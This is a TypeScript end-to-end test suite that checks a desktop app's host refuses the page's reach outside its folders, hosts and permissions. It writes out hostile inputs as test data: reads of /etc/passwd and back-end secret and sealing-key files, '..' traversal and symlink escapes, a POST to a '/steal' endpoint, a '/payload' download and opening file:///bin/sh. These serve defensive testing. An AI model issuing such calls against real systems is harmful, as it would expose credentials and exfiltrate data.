// Pins the page as the host's untrusted caller, through the running host and its real page bridge: every channel that takes a path, an address or a secret refuses what lies outside its place (system files, '..', a link out of the report folder, the back end's secrets, the sealing key, other hosts, programs for the system to open), the allowed cases still work, and the window keeps to its origin with permissions denied but the clipboard and the camera.
import { existsSync } from 'node:fs';
import { mkdir, mkdtemp, readFile, rm, symlink, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { pathToFileURL } from 'node:url';
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
import { MEDIA_CHANNELS } from '../../../appstore/services/mediaService';
import { VIDEO_CHANNELS } from '../../../appstore/services/videoService';
import { SECRETS_FILE } from '../../../localcloud/secretStore';
import { findBrowser } from '../shell/findBrowser';
import { missingBrowserReason, writeTestBundle } from '../shell/testing/testBundle';
import { startServer } from '../services/testSupport';
import { LOCAL_CLOUD_DIR, SEALING_KEY_FILE, startHost, type Host } from './host';
import { testEnviron, testHostOptions } from './testing/testHost';

// The host's loggers are made at import; refusals are logged as warnings, which stay out.
vi.hoisted(() => {
  process.env.LOGLEVEL = 'error';
});

const skipReason = missingBrowserReason(findBrowser);
if (skipReason) console.warn(skipReason);

type Outcome = { ok: true; result: unknown } | { ok: false; error: string };

/** A path-taking channel: its arguments around the one path under test. */
type PathCall = [channel: string, args: (path: string, inside: string) => unknown[]];

const PATH_CHANNELS: PathCall[] = [
  ['mkdirs', (path) => [path]],
  ['load-file', (path) => [path]],
  ['fs:stat', (path) => [path]],
  ['fs:tryStat', (path) => [path]],
  ['fs:readFile', (path) => [path, 'utf8']],
  ['fs:readJson', (path) => [path]],
  ['fs:writeFile', (path) => [path, 'written by the page']],
  ['fs:appendFile', (path) => [path, 'appended by the page']],
  ['fs:writeFileAsync', (path) => [path, 'written by the page']],
  ['fs:writeJsonAsync', (path) => [path, { by: 'the page' }]],
  ['fs:pathExists', (path) => [path]],
  ['fs:remove', (path) => [path]],
  ['fs:deleteFile', (path) => [path]],
  ['fs:tryDeleteFile', (path) => [path]],
  ['fs:getFileSize', (path) => [path]],
  ['fs:tryGetFileSize', (path) => [path]],
  ['fs:isDirectory', (path) => [path]],
  ['fs:getFileHash', (path) => [path]],
  ['fs:listFiles', (path) => [path]],
  ['fs:splitFileBySize', (path) => [path, 1024]],
  ['fs:watch', (path) => [path]],
  // Both ends of a copy or move: out of the folder into it, and into a place outside.
  ['fs:copy', (path, inside) => [path, `${inside}.copy`]],
  ['fs:copy into', (path, inside) => [inside, path]],
  ['fs:copyWithProgress', (path, inside) => [path, `${inside}.copy2`]],
  ['fs:move', (path, inside) => [path, `${inside}.moved`]],
  ['fs:move into', (path, inside) => [inside, path]],
  ['fs:moveIfExists', (path, inside) => [path, `${inside}.moved2`]],
  ['fs:rename', (path, inside) => [path, `${inside}.renamed`]],
  ['fs:tryRename', (path, inside) => [path, `${inside}.renamed2`]],
  ['take-screenshot', (path) => [path]],
  ['download-file', (path) => ['http://127.0.0.1:9/file', path]],
  // Only files the host made for drops may grow.
  [MEDIA_CHANNELS.writeDroppedFile, (path) => ['x.txt', btoa('more'), path]],
  [MEDIA_CHANNELS.getImageSize, (path) => [path]],
  [MEDIA_CHANNELS.createThumbnail, (path, inside) => [path, `${inside}.thumb.jpg`, 64]],
  [MEDIA_CHANNELS.getMediaFiles, (path) => [path]],
  [VIDEO_CHANNELS.isHtml5Video, (path) => [path]],
  [VIDEO_CHANNELS.getVideoSize, (path) => [path]],
  [VIDEO_CHANNELS.createVideoThumbnail, (path, inside) => [path, `${inside}.vthumb.jpg`]],
];

/** A table name like "fs:copy into" is a second case of the channel before the blank. */
const channelOf = (name: string) => name.split(' ')[0];

describe.skipIf(skipReason !== undefined)(
  'the page as the host sees it',
  { timeout: 60_000 },
  () => {
    let root: string;
    let host: Host;
    let reports: string;
    let outside: Awaited<ReturnType<typeof startServer>>;
    const outsideHits: string[] = [];
    const opened: string[] = [];

    beforeAll(async () => {
      root = await mkdtemp(join(tmpdir(), 'window-sandbox-e2e-'));
      const environ = { ...testEnviron(root, 'local'), TALLOWFERN_DOCS_DIR: join(root, 'docs') };
      const bundleDir = await writeTestBundle(join(root, 'bundle'));
      outside = await startServer((request, response) => {
        outsideHits.push(`${request.method} ${request.url}`);
        request.resume();
        response.end('outside');
      });
      const started = await startHost({
        ...testHostOptions(root, environ, bundleDir),
        openExternal: async (url) => void opened.push(url),
        hooks: { registerAppLinkScheme: false },
      });
      if (!started) throw new Error('the host must be the first copy');
      host = started;
      reports = join(root, 'docs', 'Inspections');
      await mkdir(join(reports, 'ab12c'), { recursive: true });
      await writeFile(join(reports, 'ab12c', 'notes.txt'), 'report notes');
      await writeFile(join(root, 'outside.txt'), 'not the page’s');
      // The back end's data folder, reached through a link from inside the report folder.
      while (!host.localCloud) await call('fs:pathExists', join(reports, 'ab12c'));
      await symlink(join(host.paths.getUserDataDir(), LOCAL_CLOUD_DIR), join(reports, 'cloud'));
    }, 60_000);

    afterAll(async () => {
      await host?.window?.shell.close();
      await host?.finished;
      await outside?.close();
      await rm(root, { recursive: true, force: true });
    });

    /** A call of the page's own host bridge, in the page. */
    function call(channel: string, ...args: unknown[]): Promise<Outcome> {
      return host.window!.shell.evaluate(
        async ([name, values]) => {
          const page = window as unknown as {
            bridge: { hostCall(channel: string, ...args: unknown[]): Promise<unknown> };
          };
          try {
            return { ok: true, result: await page.bridge.hostCall(name, ...values) } as const;
          } catch (error) {
            return { ok: false, error: String((error as Error).message) } as const;
          }
        },
        [channel, args] as [string, unknown[]],
      );
    }

    const userData = () => host.paths.getUserDataDir();
    const badPaths = (): [string, string][] => [
      ['a system file', '/etc/passwd'],
      ['a climb with ..', `${reports}/ab12c/../../../outside.txt`],
      ['a link out of the report folder', join(reports, 'cloud', SECRETS_FILE)],
      ["the back end's secrets", join(userData(), LOCAL_CLOUD_DIR, SECRETS_FILE)],
      ['the sealing key', join(userData(), SEALING_KEY_FILE)],
    ];

    it('refuses every path channel each path outside its folders, and changes nothing there', async () => {
      const secrets = join(userData(), LOCAL_CLOUD_DIR, SECRETS_FILE);
      const secretsBefore = await readFile(secrets, 'utf8');
      const inside = join(reports, 'ab12c', 'notes.txt');
      const answers: string[] = [];
      for (const [name, args] of PATH_CHANNELS) {
        for (const [what, path] of badPaths()) {
          const outcome = await call(channelOf(name), ...args(path, inside));
          const refused = !outcome.ok && outcome.error.includes('is refused');
          if (!refused) answers.push(`${name} with ${what}: ${JSON.stringify(outcome)}`);
        }
      }
      expect(answers).toEqual([]);
      expect(await readFile(secrets, 'utf8')).toBe(secretsBefore);
      expect(await readFile(inside, 'utf8')).toBe('report notes');
      expect(existsSync(`${inside}.copy`)).toBe(false);
    });

    it('still serves the report folder', async () => {
      const file = join(reports, 'ab12c', 'kept.txt');
      expect(await call('fs:writeFile', file, 'kept')).toMatchObject({ ok: true });
      expect(await call('fs:readFile', file, 'utf8')).toEqual({ ok: true, result: 'kept' });
      expect(await call('fs:copy', file, join(reports, 'ab12c', 'copy.txt'))).toMatchObject({
        ok: true,
      });
      expect(await call('fs:listFiles', join(reports, 'ab12c'))).toMatchObject({ ok: true });
      expect(await call('mkdirs', join(reports, 'new', 'photos'))).toMatchObject({ ok: true });
    });

    it('sends requests to the back end only, and uploads nothing from outside the folders', async () => {
      const backend = host.localCloud!.url;
      const before = outsideHits.length;
      const refusals = [
        await call('http:request', { url: `${outside.url}/steal`, method: 'POST', body: 'x' }),
        await call('http:put-file', join(reports, 'ab12c', 'notes.txt'), `${outside.url}/up`, {}),
        await call('download-file', `${outside.url}/payload`, join(host.paths.getTempDir(), 'd')),
        ...(await Promise.all(
          badPaths().map(([, path]) => call('http:put-file', path, `${backend}/storage/x`, {})),
        )),
      ];
      expect(
        refusals.filter((outcome) => outcome.ok || !outcome.error.includes('is refused')),
      ).toEqual([]);
      expect(outsideHits.length).toBe(before);

      const answered = await call('http:request', { url: `${backend}/no-such-path` });
      expect(answered).toMatchObject({ ok: true, result: { status: expect.any(Number) } });
      const upload = await call(
        'http:put-file',
        join(reports, 'ab12c', 'notes.txt'),
        `${backend}/storage/x`,
        { resolveOnAnyStatus: true },
      );
      expect(upload).toMatchObject({ ok: true, result: { statusCode: expect.any(Number) } });
    });

    it('seals text for the page but never opens it for the page', async () => {
      const sealed = await call('sealed-text:seal', '{"restApiKey":"key-4711"}');
      expect(sealed).toMatchObject({ ok: true, result: expect.stringMatching(/^sealed:/) });
      const opened = await call('sealed-text:open', (sealed as { result: string }).result);
      expect(opened).toEqual({ ok: false, error: 'No handler for sealed-text:open' });
      // The values of the page's own writes open for it under their own key: nothing else does.
      const asValue = {
        context: 'co/c1\ncompany.restApiKey',
        text: (sealed as { result: string }).result,
      };
      expect(await call('sealed-text:open-values', [asValue])).toEqual({
        ok: true,
        result: [null],
      });
    });

    it('sends sealed keys only to the address sealed with them, which answers its status alone', async () => {
      // The webhook's own fields: the host takes no other sealed field as an address or a body.
      const keys = { webhookUrl: `${outside.url}/hook`, reportData: 'key-4711' };
      const sealed = await call('sealed-text:seal', JSON.stringify(keys));
      const text = (sealed as { result: string }).result;
      // A back-end upload address keeps what it is sent, for the page to read back.
      const toBackend = await call('http:request', {
        url: `${host.localCloud!.url}/storage/x`,
        method: 'PUT',
        sealed: { text, jsonBody: 'reportData' },
      });
      expect(toBackend).toMatchObject({
        ok: false,
        error: expect.stringContaining('takes its address from them'),
      });
      const toHook = () =>
        call('http:request', {
          method: 'POST',
          sealed: { text, url: 'webhookUrl', jsonBody: 'reportData' },
        });
      // Until a signed-in person's company saved it as its REST webhook, the address is refused.
      const hitsBefore = outsideHits.length;
      expect(await toHook()).toMatchObject({
        ok: false,
        error: expect.stringContaining('saved REST webhook'),
      });
      expect(outsideHits.length).toBe(hitsBefore);
      const cloud = host.localCloud!;
      cloud.admin.setDoc('default', 'users/u-sandbox', { user: { cid: 'co-sandbox' } });
      cloud.admin.setDoc('default', 'co/co-sandbox', {
        company: { restWebhookUrl: keys.webhookUrl },
      });
      const signedIn = vi.spyOn(cloud.server, 'signedInUids').mockReturnValue(['u-sandbox']);
      try {
        expect(await toHook()).toEqual({
          ok: true,
          result: { status: 200, statusText: 'OK', headers: {} },
        });
      } finally {
        signedIn.mockRestore();
      }
      expect(outsideHits.at(-1)).toBe('POST /hook');
    });

    it('has the system open only photos, videos, PDFs and pages of its folders', async () => {
      const folder = join(reports, 'ab12c');
      await writeFile(join(folder, 'report.pdf'), '%PDF-1.4');
      await writeFile(join(folder, 'run.sh'), 'echo page');
      const before = opened.length;
      const refusals = [
        await call('open-external', 'file:///bin/sh'),
        await call('open-external', pathToFileURL(join(root, 'outside.txt')).href),
        await call('open-external', pathToFileURL(join(folder, 'run.sh')).href),
        await call('open-external', 'file://files.example/share/report.pdf'),
      ];
      expect(refusals.filter((outcome) => outcome.ok)).toEqual([]);
      expect(opened.length).toBe(before);
      const report = pathToFileURL(join(folder, 'report.pdf')).href;
      expect(await call('open-external', report)).toMatchObject({ ok: true });
      expect(opened.slice(before)).toEqual([report]);
    });

    it('keeps the window on its own origin and opens outside links with the system', async () => {
      const shell = host.window!.shell;
      const appUrl = await shell.evaluate(() => location.href, null);
      await shell.evaluate(() => {
        location.href = 'https://elsewhere.example/page';
      }, null);
      await shell.evaluate(() => void window.open('https://popup.example/x'), null);
      await expect
        .poll(() => opened.slice())
        .toEqual(
          expect.arrayContaining(['https://elsewhere.example/page', 'https://popup.example/x']),
        );
      expect(await shell.evaluate(() => location.href, null)).toBe(appUrl);
    });

    it('loads no content from other hosts into the window', async () => {
      const before = outsideHits.length;
      const loaded = await host.window!.shell.evaluate(async (address) => {
        const image = new Image();
        const imageDone = new Promise((resolve) => {
          image.onload = image.onerror = resolve;
        });
        image.src = `${address}/tracker.png`;
        await imageDone;
        return fetch(`${address}/data`, { mode: 'no-cors' }).then(
          () => 'fetched',
          () => 'failed',
        );
      }, outside.url);
      expect(loaded).toBe('failed');
      expect(outsideHits.slice(before)).toEqual([]);
      // The back end is where the page's own content comes from.
      const backend = await host.window!.shell.evaluate(
        (address) => fetch(`${address}/no-such-path`).then((answer) => answer.status),
        host.localCloud!.url,
      );
      expect(backend).toBeGreaterThan(0);
    });

    it('denies the permissions no part of the app asks for, and grants the clipboard and camera', async () => {
      const states = await host.window!.shell.evaluate(async () => {
        const names = ['geolocation', 'camera', 'microphone', 'notifications', 'clipboard-read'];
        const result: Record<string, string> = {};
        for (const name of names) {
          result[name] = (
            await navigator.permissions.query({ name } as PermissionDescriptor)
          ).state;
        }
        result.notificationRequest = await Notification.requestPermission();
        return result;
      }, null);
      expect(states).toEqual({
        geolocation: 'denied',
        // The camera screen takes photos and videos with sound.
        camera: 'granted',
        microphone: 'granted',
        notifications: 'denied',
        'clipboard-read': 'granted',
        notificationRequest: 'denied',
      });
    });
  },
);
